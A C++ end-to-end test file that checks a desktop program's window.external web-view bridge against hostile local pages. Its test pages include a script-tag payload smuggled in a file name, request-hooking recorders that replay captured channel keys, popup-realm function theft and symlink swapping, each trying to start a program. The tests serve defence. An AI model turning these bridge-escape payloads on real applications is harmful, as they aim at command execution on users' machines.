// Hostile pages against window.external in the real program: pages from 127.0.0.1 try to get
// a program started through the bridge, and project pages keep every command. The program
// each attack aims at is /usr/bin/touch with a marker file outside the project; it must never
// appear, while the same call from a project page makes its own marker.
#include "support/SkinFixtureFiles.h"
#include "platform/GObjectPtr.h"
#include "platform/SettingsStore.h"
#include "support/ProgramRun.h"

#include "support/GtkTestUtils.h"
#include "support/LocalHttpServer.h"
#include "support/ScratchDir.h"

#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

namespace fab::test {
namespace {

// A text as a JavaScript string literal that is safe inside a script element.
std::string Js(const std::string& text)
{
    std::string out = "\"";
    for (char c : text) {
        if (c == '"' || c == '\\')
            out += '\\';
        if (c == '<')
            out += "\\x3c";
        else if (c == '\n')
            out += "\\n";
        else
            out += c;
    }
    return out + "\"";
}

class PageBridgeE2ETest : public testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(EnsureGtk());
        m_dir.write("normal.bmp", SolidBmp(600, 400, 0x2060A0));
    }

    // Writes the project: a main web view on the start page, a secondary view "Tool" when
    // it has a start page, and any further blocks.
    void WriteProject(const std::string& start, const std::string& toolStart = {},
                      const std::vector<std::string>& more = {}, const std::vector<std::string>& web = {})
    {
        std::vector<std::string> lines{"[bridge]", "", "Object=MainDialog", "Width=600", "Height=400",
                                       "Position=Upper Left", "NormalState=Normal", "end", "Object=Web",
                                       "Startpage=" + start, "Left=0", "Top=0", "Width=600", "Height=300"};
        lines.insert(lines.end(), web.begin(), web.end());
        lines.push_back("end");
        if (!toolStart.empty())
            lines.insert(lines.end(), {"Object=Toolweb", "Name=Tool", "Parent=Main Dialog", "Startpage=" + toolStart,
                                       "end"});
        lines.insert(lines.end(), more.begin(), more.end());
        lines.insert(lines.end(), {"Object=State", "Name=Normal", "Object=MainDialog", "Bitmap=normal.bmp", "end"});
        if (!toolStart.empty())
            lines.insert(lines.end(), {"Object=Toolweb", "Name=Tool", "Left=0", "Top=300", "Width=600", "Height=100",
                                       "end"});
        lines.push_back("endState");
        std::string text;
        for (const std::string& line : lines)
            text += line + "\r\n";
        m_dir.write("Config.WYV", text);
    }

    std::filesystem::path Marker(const std::string& name) const { return m_markers.path() / name; }
    // The command that makes the marker.
    std::string Touch(const std::string& name) const
    {
        return "Main Dialog, Exec Program, /usr/bin/touch " + Marker(name).string();
    }
    std::string Base() const { return m_dir.path().string() + "/"; }

    // Runs the program until the server has seen the beacon, and a while longer for anything
    // the pages set off to land.
    void RunUntilBeacon(const std::string& exeName, const std::string& beacon, int settleMs = 1500)
    {
        ProgramRun run(InstallProgram(m_dir.path(), exeName), {}, {{"WYV_NO_ERROR_DIALOG", "1"}});
        ASSERT_TRUE(SpinUntil([&] { return m_server.RequestCount(beacon) > 0; }, 45000))
            << run.Stderr() << "\nrequests: " << Requests();
        SpinFor(settleMs);
        m_stderr = run.Stderr();
    }

    std::string Requests() const
    {
        std::string all;
        for (const std::string& path : m_server.Requests())
            all += path + " ";
        return all;
    }

    LocalHttpServer m_server;
    ScratchDir m_dir;
    ScratchDir m_markers;
    std::string m_stderr;
};

// A view asked to open a missing project file whose name is markup used to show WebKit's error
// page, which pasted the name into its HTML at an address inside the base folder.
TEST_F(PageBridgeE2ETest, AMissingFileNamedLikeMarkupRunsNoScriptAndStartsNothing)
{
    const std::string payload = "x<script src=http:/127.0.0.1:" + m_server.Origin().substr(m_server.Origin().rfind(':') + 1)
                                + "/p.js></script>.html";
    m_server.AddPage("/p.js", "window.external.WX2Command(" + Js(Touch("pwned")) + ");", "text/javascript");
    // The beacon is a synchronous request: the command sends the view on, and an image the page
    // asked for afterwards might be stopped with its document.
    const std::string beacon = "var b = new XMLHttpRequest(); b.open('GET', '/beacon/sent', false); b.send();";
    m_server.AddPage("/main.html", "<html><body><script>window.external.WX2Command("
                                       + Js("Main Web, Navigate Local, " + payload) + ");" + beacon + "</script></body></html>");
    GCharPtr escaped(g_uri_escape_string(("Main Web, Navigate Local, " + payload).c_str(), nullptr, FALSE));
    m_server.AddPage("/img.html", std::string("<html><body><img src=\"wyv-external://WX2Command/?v=") + escaped.get()
                                      + "\"><img src=\"/beacon/sent\"></body></html>");
    m_server.AddPage("/tool.html", "<html><body><script>window.external.WX2Command("
                                       + Js("Tool, Navigate Local, " + payload) + ");" + beacon + "</script></body></html>");
    m_dir.write("quiet.html", "<html><body>quiet</body></html>");
    const struct {
        const char* Why;
        std::string Main;
        std::string Tool;
    } cases[]{
        {"a page script in the main view", m_server.Url("/main.html"), {}},
        {"an image alone, no script", m_server.Url("/img.html"), {}},
        {"a page script in the secondary view", Base() + "quiet.html", m_server.Url("/tool.html")},
    };
    int run = 0;
    for (const auto& c : cases) {
        SCOPED_TRACE(c.Why);
        WriteProject(c.Main, c.Tool);
        const int before = m_server.RequestCount("/beacon/sent");
        ProgramRun program(InstallProgram(m_dir.path(), "errorpage" + std::to_string(run++)), {},
                           {{"WYV_NO_ERROR_DIALOG", "1"}});
        ASSERT_TRUE(SpinUntil([&] { return m_server.RequestCount("/beacon/sent") > before; }, 45000)) << program.Stderr();
        SpinFor(2000);
        EXPECT_EQ(m_server.RequestCount("/p.js"), 0) << "the file name ran as markup";
        EXPECT_FALSE(std::filesystem::exists(Marker("pwned")));
        std::filesystem::remove(Marker("pwned"));
    }
}

// Everything a remote top page can observe of the bridge (resource timing, the functions'
// source, whatever passes through request functions it wrapped first) is recorded, and then
// replayed from a remote frame of a project page, from sandboxed frames inside it, and from a
// later document, which also records what it sees and goes back to the project page, whose
// frames replay once more.
TEST_F(PageBridgeE2ETest, WhatARemotePageObservedOfTheBridgeStartsNothingWhenReplayed)
{
    const std::string origin = m_server.Origin();
    m_server.SetMailbox("/mailbox", "{}");
    m_server.SetMailbox("/mailbox2", "{}");
    m_server.SetMailbox("/round", "");
    m_server.AddPage("/recorder.html", R"(<html><body><script>
var seen = [], busy = false, apply = Reflect.apply;
function note(kind, args) {
  if (busy) return;
  busy = true;
  try { var parts = []; for (var i = 0; i < args.length; i++) parts.push(String(args[i])); seen.push(kind + ':' + parts.join('|')); } catch (e) {}
  busy = false;
}
function wrap(owner, name, kind) {
  var original = owner[name];
  owner[name] = function () { note(kind, arguments); return apply(original, this, arguments); };
}
['open', 'send', 'setRequestHeader'].forEach(function (n) { wrap(XMLHttpRequest.prototype, n, 'xhr.' + n); });
['call', 'apply', 'bind'].forEach(function (n) { wrap(Function.prototype, n, 'Function.' + n); });
wrap(window, 'fetch', 'fetch');
wrap(window, 'encodeURIComponent', 'encode');
var value = window.external.WX2GetValue('<_currentdir_>');
window.external.WX2Command('Main Dialog, Set State, Normal');
var record = {
  seen: seen,
  entries: performance.getEntriesByType('resource').map(function (e) { return e.name; }),
  sources: [String(window.external.WX2Command), String(window.external.WX2GetValue)],
  names: Object.getOwnPropertyNames(window.external),
  referrer: document.referrer, history: history.length, value: value
};
var x = new XMLHttpRequest(); x.open('POST', '/mailbox', false); x.send(JSON.stringify(record));
window.external.WX2Command('Main Web, Navigate Local, portal.html');
</script></body></html>)");
    // Tries every recorded text, and every long hexadecimal run inside one, as the key, in
    // every form a request can take.
    m_server.AddPage("/replay.js", "var ORIGIN = " + Js(origin) + ", COMMAND = " + Js(Touch("pwned")) + ";\n" + R"(
function texts(v, out) {
  if (typeof v === 'string') { out.push(v); (v.match(/[0-9a-f]{16,}/gi) || []).forEach(function (h) { out.push(h); }); }
  else if (v && typeof v === 'object') for (var k in v) texts(v[k], out);
  return out;
}
function send(method, url, body) {
  try { var x = new XMLHttpRequest(); x.open(method, url, false); x.send(body); } catch (e) {}
}
function replay(done) {
  var keys = [''];
  ['/mailbox', '/mailbox2'].forEach(function (box) {
    var x = new XMLHttpRequest(); x.open('GET', ORIGIN + box, false); x.send();
    texts(JSON.parse(x.responseText || '{}'), keys);
  });
  keys.forEach(function (k) {
    if (/^wyv-external:/i.test(k)) { send('GET', k); send('POST', k, k); }
    var q = '?t=' + encodeURIComponent(k) + '&v=' + encodeURIComponent(COMMAND);
    send('GET', 'wyv-external://WX2Command/' + q);
    send('POST', 'wyv-external://WX2Command/', k + '\n' + COMMAND);
    send('POST', 'wyv-external://WX2Command/' + q, k + '\n' + COMMAND);
    try { fetch('wyv-external://WX2Command/', { method: 'POST', mode: 'no-cors', body: k + '\n' + COMMAND }); } catch (e) {}
    var img = new Image(); img.src = 'wyv-external://WX2Command/' + q;
  });
  try { window.external.WX2Command(COMMAND); } catch (e) {}
  try { parent.external.WX2Command(COMMAND); } catch (e) {}
  try { top.external.WX2Command(COMMAND); } catch (e) {}
  setTimeout(function () { done(keys.length); }, 200);
}
)",
                     "text/javascript");
    const std::string sandboxed = "<script src='" + origin + "/replay.js'></script>"
                                  "<script>replay(function () { parent.postMessage('sandbox-done', '*'); });</script>";
    m_server.AddPage("/replay.html", "<html><body><script src=\"/replay.js\"></script><script>"
                                     "window.addEventListener('message', function (e) {"
                                     "  if (e.data === 'sandbox-done') parent.postMessage('replayed', '*'); });"
                                     "replay(function () {"
                                     "  var f = document.createElement('iframe'); f.sandbox = 'allow-scripts';"
                                     "  f.srcdoc = " + Js(sandboxed) + "; document.body.appendChild(f); });"
                                     "</script></body></html>");
    m_server.AddPage("/sandboxed.html", "<html><body>" + sandboxed + "</body></html>");
    m_server.AddPage("/later.html", "<html><body><script src=\"/replay.js\"></script><script>"
                                    "window.external.WX2GetValue('x');"
                                    "var seen = { entries: performance.getEntriesByType('resource').map(function (e) { return e.name; }),"
                                    "  sources: [String(window.external.WX2Command)] };"
                                    "var x = new XMLHttpRequest(); x.open('POST', '/mailbox2', false); x.send(JSON.stringify(seen));"
                                    "replay(function () {"
                                    "  var r = new XMLHttpRequest(); r.open('GET', '/round', false); r.send();"
                                    "  if (r.responseText) { new Image().src = '/beacon/later-done'; return; }"
                                    "  r = new XMLHttpRequest(); r.open('POST', '/round', false); r.send('back');"
                                    "  history.back(); });"
                                    "</script></body></html>");
    // The project page starts its own program, and leaves for the later document once both
    // of its frames have replayed.
    m_dir.write("portal.html", "<html><body><script>window.external.WX2Command(" + Js(Touch("control")) + ");"
                               "var replayed = 0; window.addEventListener('message', function (e) {"
                               "  if ((e.data === 'replayed' || e.data === 'sandbox-done') && ++replayed === 2)"
                               "    window.external.WX2Command(" + Js("Main Web, Navigate to Target, " + origin + "/later.html") + "); });"
                               "</script><iframe src=\"" + origin + "/replay.html\"></iframe>"
                               "<iframe sandbox=\"allow-scripts\" src=\"" + origin + "/sandboxed.html\"></iframe>"
                               "</body></html>");
    WriteProject(m_server.Url("/recorder.html"));
    RunUntilBeacon("replay", "/beacon/later-done");
    EXPECT_EQ(m_server.RequestCount("/replay.html"), 2) << "the project page was shown again after going back";
    EXPECT_NE(m_server.Mailbox("/mailbox").find("\"value\":\"" + m_dir.path().string()), std::string::npos)
        << "the recorder's own calls were answered: " << m_server.Mailbox("/mailbox");
    EXPECT_TRUE(std::filesystem::exists(Marker("control"))) << "the project page keeps its rights\n" << m_stderr;
    EXPECT_FALSE(std::filesystem::exists(Marker("pwned"))) << m_server.Mailbox("/mailbox");
}

// A page is judged when it commits: a link re-pointed into the base folder afterwards does not
// make the document already shown a project page, while a fresh load of it is one.
TEST_F(PageBridgeE2ETest, ALinkSwitchedAfterTheLoadLeavesTheShownPageRestricted)
{
    const std::string origin = m_server.Origin();
    m_server.SetMailbox("/switch", "no");
    const std::string page = "<html><body><script>"
                             "var again = performance.getEntriesByType('navigation')[0].type === 'reload';"
                             "var command = again ? " + Js(Touch("fresh")) + " : " + Js(Touch("pwned")) + ";"
                             "var after = 0;"
                             "setInterval(function () {"
                             "  try { window.external.WX2Command(command); } catch (e) {}"
                             "  new Image().src = " + Js(origin) + " + (again ? '/beacon/fresh' : '/beacon/tick');"
                             "  if (again) return;"
                             "  var x = new XMLHttpRequest(); x.open('GET', " + Js(origin + "/switch") + ", false); x.send();"
                             "  if (x.responseText === 'yes' && ++after === 5) { new Image().src = " + Js(origin)
                             + " + '/beacon/reload'; location.reload(); }"
                             "}, 150);"
                             "</script></body></html>";
    ScratchDir outside;
    outside.write("evil.html", page);
    m_dir.write("inner/evil.html", page);
    std::filesystem::create_directory_symlink(outside.path(), m_dir.path() / "link");
    WriteProject(Base() + "link/evil.html");

    ProgramRun run(InstallProgram(m_dir.path(), "flip"), {}, {{"WYV_NO_ERROR_DIALOG", "1"}});
    ASSERT_TRUE(SpinUntil([&] { return m_server.RequestCount("/beacon/tick") > 2; }, 45000)) << run.Stderr();
    std::filesystem::create_directory_symlink(m_dir.path() / "inner", m_dir.path() / "link.new");
    std::filesystem::rename(m_dir.path() / "link.new", m_dir.path() / "link");
    m_server.SetMailbox("/switch", "yes");
    ASSERT_TRUE(SpinUntil([&] { return m_server.RequestCount("/beacon/reload") > 0; }, 45000))
        << run.Stderr() << "\nrequests: " << Requests();
    SpinFor(300);
    EXPECT_FALSE(std::filesystem::exists(Marker("pwned"))) << "the shown document became local";
    EXPECT_TRUE(SpinUntil([&] { return std::filesystem::exists(Marker("fresh")); }, 20000))
        << "a fresh load of the project page has its rights\n" << run.Stderr();
}

// "Homepage" and "Search" go to the stored start and search pages; a script address stored
// there (a bookmarklet the user chose) runs inside the page the view shows, which may be a
// project page.
TEST_F(PageBridgeE2ETest, AStoredScriptStartPageRunsOnlyForAProjectPage)
{
    m_dir.write("plain.html", "<html><body>plain</body></html>");
    // The commands wait until the main view shows the project page.
    const std::string commands = "<html><body><script>"
                                 "var wait = setInterval(function () {"
                                 "  if (!/plain\\.html$/.test(window.external.WX2GetValue('<_Main Web.url_>'))) return;"
                                 "  clearInterval(wait);"
                                 "  window.external.WX2Command('Main Web, Homepage');"
                                 "  window.external.WX2Command('Main Web, Search');"
                                 "  window.external.WX2Command('Tool, Homepage');"
                                 "  new Image().src = " + Js(m_server.Url("/beacon/sent")) + ";"
                                 "}, 100);</script></body></html>";
    m_server.AddPage("/tool.html", commands);
    m_dir.write("tool.html", commands);
    auto storeBookmarklet = [&](const std::string& exeName, const std::string& marker) {
        TSettingsStore settings(std::string(g_get_user_config_dir()) + "/Corvandel/" + exeName + ".ini",
                                TSettingsStore::BrowserGroup);
        const std::string script = "javascript:window.external.WX2Command(" + Js(Touch(marker)) + ")";
        settings.Write("Start Page", script);
        settings.Write("Search Page", script);
    };
    storeBookmarklet("homepage-remote", "pwned");
    WriteProject(Base() + "plain.html", m_server.Url("/tool.html"));
    RunUntilBeacon("homepage-remote", "/beacon/sent");
    EXPECT_FALSE(std::filesystem::exists(Marker("pwned"))) << m_stderr;

    storeBookmarklet("homepage-local", "control");
    WriteProject(Base() + "plain.html", Base() + "tool.html");
    ProgramRun run(InstallProgram(m_dir.path(), "homepage-local"), {}, {{"WYV_NO_ERROR_DIALOG", "1"}});
    EXPECT_TRUE(SpinUntil([&] { return std::filesystem::exists(Marker("control")); }, 45000))
        << "a project page may still go to a script start page\n" << run.Stderr();
}
// A remote page reaches the realm of a window of its own origin before that window's page runs:
// a popup's first, empty document, or a same-origin document whose markup is held back. Keeping
// the bridge's functions from there and calling them once the view shows a project page, from
// the popup, from the remote frame of the project page and from a sandboxed frame inside that,
// starts nothing; the project page's own call starts its program.
TEST_F(PageBridgeE2ETest, FunctionsKeptFromAnotherWindowsRealmStartNothingOnAProjectPage)
{
    LocalHttpServer ads;
    const std::string attacker = m_server.Origin();
    const std::string pwned = Js(Touch("pwned"));
    m_server.SetMailbox("/captured", "");
    // Whatever passes through a window's request functions that the attacker replaced first
    // goes to the mailbox; a channel request of the program's is dropped on the way.
    const std::string hook = "function hook(win) { var X = win.XMLHttpRequest.prototype, open = X.open, send = X.send;"
                             "  X.open = function (m, u) { this.u = String(u); return open.apply(this, arguments); };"
                             "  X.send = function (b) { if (/^wyv-external:/i.test(this.u)) {"
                             "      var c = new XMLHttpRequest(); c.open('POST', " + Js(attacker + "/captured") + ", false);"
                             "      c.send(String(b)); return; }"
                             "    return send.apply(this, arguments); }; }";
    // Every hexadecimal run captured is tried as a key of the channel as it once was.
    const std::string replay = "var c = new XMLHttpRequest(); c.open('GET', " + Js(attacker + "/captured") + ", false); c.send();"
                               "(c.responseText.match(/[0-9a-f]{16,}/gi) || []).forEach(function (k) {"
                               "  try { var r = new XMLHttpRequest(); r.open('POST', 'wyv-external://WX2Command/', false);"
                               "    r.send(k + '\\n' + " + pwned + "); } catch (e) {} });";
    // The frame of the project page: while the mailbox names the attacker's page, it sends the
    // view there; afterwards it tries what a remote frame can.
    ads.AddPage("/ad.html", "<html><body><script>"
                            "var x = new XMLHttpRequest(); x.open('GET', " + Js(attacker + "/phase") + ", false); x.send();"
                            "if (x.responseText !== 'sent') {"
                            "  var s = new XMLHttpRequest(); s.open('POST', " + Js(attacker + "/phase") + ", false); s.send('sent');"
                            "  window.external.WX2Command(" + Js("Main Web, Navigate to Target, " + attacker) + " + x.responseText);"
                            "} else {"
                            "  try { window.external.WX2Command(" + pwned + "); } catch (e) {}"
                            "  try { parent.external.WX2Command(" + pwned + "); } catch (e) {}"
                            "  var f = document.createElement('iframe'); f.sandbox = 'allow-scripts';"
                            "  f.srcdoc = " + Js("<script>" + replay + "try { window.external.WX2Command(" + pwned + "); } catch (e) {}"
                                                 "try { top.external.WX2Command(" + pwned + "); } catch (e) {}"
                                                 "new Image().src = " + Js(attacker + "/beacon/ad-done") + ";</script>") + ";"
                            "  document.body.appendChild(f);"
                            "}</script></body></html>");
    // The attacker's page opens a popup on its own origin, hands it the functions of the popup's
    // first document and its own, and sends the view on.
    const std::string opener = hook + "var w = window.open('/p.html', 'p', 'width=200,height=200'); hook(w);"
                               "try { w.fromOpener = [window.external.WX2Command, w.external.WX2Command]; } catch (e) {}";
    m_server.AddPage("/r.html", "<html><body><script>" + opener + "setTimeout(function () {"
                                "  window.external.WX2Command('Main Web, Navigate Local, portal.html'); }, 1000);"
                                "</script></body></html>");
    m_server.AddPage("/r2.html", "<html><body><script>" + opener + "setTimeout(function () {"
                                 "  location.href = '/z.html'; }, 800);</script></body></html>");
    m_server.AddHeldPage("/z.html", "<!DOCTYPE html><!--" + std::string(8192, ' ') + "-->",
                         "<html><body>z<script>window.z = 1;</script></body></html>", 2500);
    // The popup keeps every function it can reach while its opener is of its origin; once the
    // opener shows the project page it calls them all.
    m_server.AddPage("/p.html", "<html><body><script>" + hook +
                                "var kept = (window.fromOpener || []).slice(), wentBack = false, tries = 0;"
                                "try { kept.push(window.external.WX2Command); } catch (e) {}"
                                "var t = setInterval(function () {"
                                "  var path = null; try { path = opener.location.pathname; } catch (e) {}"
                                "  if (path !== null) {"
                                "    try { var f = opener.external.WX2Command; if (kept.indexOf(f) < 0) kept.push(f); } catch (e) {}"
                                "    if (path === '/z.html' && !wentBack) { wentBack = true; hook(opener);"
                                "      setTimeout(function () { opener.history.go(-2); }, 300); }"
                                "    return;"
                                "  }"
                                "  kept.forEach(function (f) { try { f(" + pwned + "); } catch (e) {} });"
                                "  try { opener.external.WX2Command(" + pwned + "); } catch (e) {}"
                                "  if (++tries === 20) { clearInterval(t); new Image().src = '/beacon/popup-done'; }"
                                "}, 50);</script></body></html>");
    m_dir.write("portal.html", "<html><body>portal<script>window.external.WX2Command(" + Js(Touch("control")) + ");</script>"
                               "<iframe src=\"" + ads.Url("/ad.html") + "\"></iframe></body></html>");
    const struct {
        const char* Why;
        std::string Start;
        // What the project page's frame first sends the view to; "sent" when it sends nothing.
        std::string Phase;
    } cases[]{
        {"the popup's first document, then Navigate Local", Base() + "portal.html", "/r.html"},
        {"a held-back document, then back through the history", Base() + "portal.html", "/r2.html"},
        {"a remote start page opens the popup", m_server.Url("/r.html"), "sent"},
    };
    int run = 0;
    for (const auto& c : cases) {
        SCOPED_TRACE(c.Why);
        std::filesystem::remove(Marker("control"));
        m_server.SetMailbox("/phase", c.Phase);
        m_server.SetMailbox("/captured", "");
        WriteProject(c.Start);
        const int popupBefore = m_server.RequestCount("/beacon/popup-done");
        const int adBefore = m_server.RequestCount("/beacon/ad-done");
        ProgramRun program(InstallProgram(m_dir.path(), "kept" + std::to_string(run++)), {}, {{"WYV_NO_ERROR_DIALOG", "1"}});
        ASSERT_TRUE(SpinUntil([&] {
            return m_server.RequestCount("/beacon/popup-done") > popupBefore && m_server.RequestCount("/beacon/ad-done") > adBefore;
        }, 45000)) << program.Stderr() << "\nrequests: " << Requests();
        SpinFor(1000);
        EXPECT_TRUE(std::filesystem::exists(Marker("control"))) << "the project page keeps its rights\n" << program.Stderr();
        EXPECT_FALSE(std::filesystem::exists(Marker("pwned")));
        std::filesystem::remove(Marker("pwned"));
    }
}

// Pages of windows a page opened (NewWindow=Allow, a further main window) have the bridge: they
// read the first main window's values and their commands change the first main window, also
// from another origin.
TEST_F(PageBridgeE2ETest, PagesOfAFurtherWindowReadAndChangeTheFirstMainWindow)
{
    LocalHttpServer other;
    auto child = [&](const std::string& name, const std::string& state) {
        return "<html><body><script>"
               "var v; try { v = window.external.WX2GetValue('<_state_>'); } catch (e) { v = 'error ' + e; }"
               "new Image().src = '" + m_server.Origin() + "/beacon/" + name + "-read-' + encodeURIComponent(v);"
               "try { window.external.WX2Command('Main Dialog, Set State, " + state + "'); } catch (e) {}"
               "</script></body></html>";
    };
    m_server.AddPage("/child.html", child("same", "Other"));
    other.AddPage("/child2.html", child("other", "Normal"));
    // The first main window's page follows its own state, which only the further windows change.
    m_server.AddPage("/opener.html", "<html><body><script>"
                                     "window.open('/child.html', 'kid', 'width=300,height=200');"
                                     "var seen = 'Normal';"
                                     "setInterval(function () {"
                                     "  var state = window.external.WX2GetValue('<_state_>');"
                                     "  if (state === seen) return; seen = state;"
                                     "  new Image().src = '/beacon/first-' + state;"
                                     "  if (state === 'Other') window.open(" + Js(other.Url("/child2.html")) + ", 'kid2');"
                                     "}, 100);</script></body></html>");
    WriteProject(m_server.Url("/opener.html"), {},
                 {"Object=State", "Name=Other", "Object=MainDialog", "Bitmap=normal.bmp", "end", "endState"},
                 {"NewWindow=Allow"});
    ProgramRun run(InstallProgram(m_dir.path(), "further"), {}, {{"WYV_NO_ERROR_DIALOG", "1"}});
    EXPECT_TRUE(SpinUntil([&] { return m_server.RequestCount("/beacon/first-Normal") > 0; }, 45000))
        << run.Stderr() << "\nrequests: " << Requests();
    EXPECT_EQ(m_server.RequestCount("/beacon/same-read-Normal"), 1) << Requests();
    EXPECT_EQ(m_server.RequestCount("/beacon/first-Other"), 1) << Requests();
    EXPECT_EQ(m_server.RequestCount("/beacon/other-read-Other"), 1) << Requests();
}

// A project page's own commands run while its call waits for them, and the call returns:
// a script of the project's in the page itself, a state, printing, the zoom, and at last the end.
TEST_F(PageBridgeE2ETest, AProjectPagesOwnCommandsReturnAndTheProgramStaysResponsive)
{
    // The beacon's answer is no page for this origin, so its error is of no interest.
    const std::string beacon = "function beacon(t) { try { var x = new XMLHttpRequest(); x.open('GET', " + Js(m_server.Origin())
                               + " + '/beacon/' + t, false); x.send(); } catch (e) {} }";
    m_dir.write("own.html", "<html><body><script>" + beacon + "var done = [];"
                            "function run(c) {"
                            "  try { window.external.WX2Command(c); done.push('ok'); } catch (e) { done.push('error'); } }"
                            "run('Main Web, Exec JavaScript, void (document.title = \"ran\")'); run('Main Dialog, Set State, Normal');"
                            // The script the page was given runs once this one has returned.
                            "setTimeout(function () { beacon('title-' + document.title); run('Main Web, Print'); run('Main Web, Zoom, 3');"
                            "  beacon('returned-' + done.join('-') + '-' + window.external.WX2GetValue('<_state_>'));"
                            "  window.external.WX2Command('Main Dialog, Exit'); }, 300);"
                            "</script></body></html>");
    WriteProject(Base() + "own.html");
    ProgramRun run(InstallProgram(m_dir.path(), "own"), {}, {{"WYV_NO_ERROR_DIALOG", "1"}});
    EXPECT_TRUE(SpinUntil([&] { return m_server.RequestCount("/beacon/returned-ok-ok-ok-ok-Normal") > 0; }, 45000))
        << run.Stderr() << "\nrequests: " << Requests();
    EXPECT_TRUE(run.WaitExit(20000)) << "the page's Exit ends the program\n" << run.Stderr();
    EXPECT_EQ(run.ExitCode(), 0);
    EXPECT_EQ(m_server.RequestCount("/beacon/title-ran"), 1) << Requests();
}

}
}
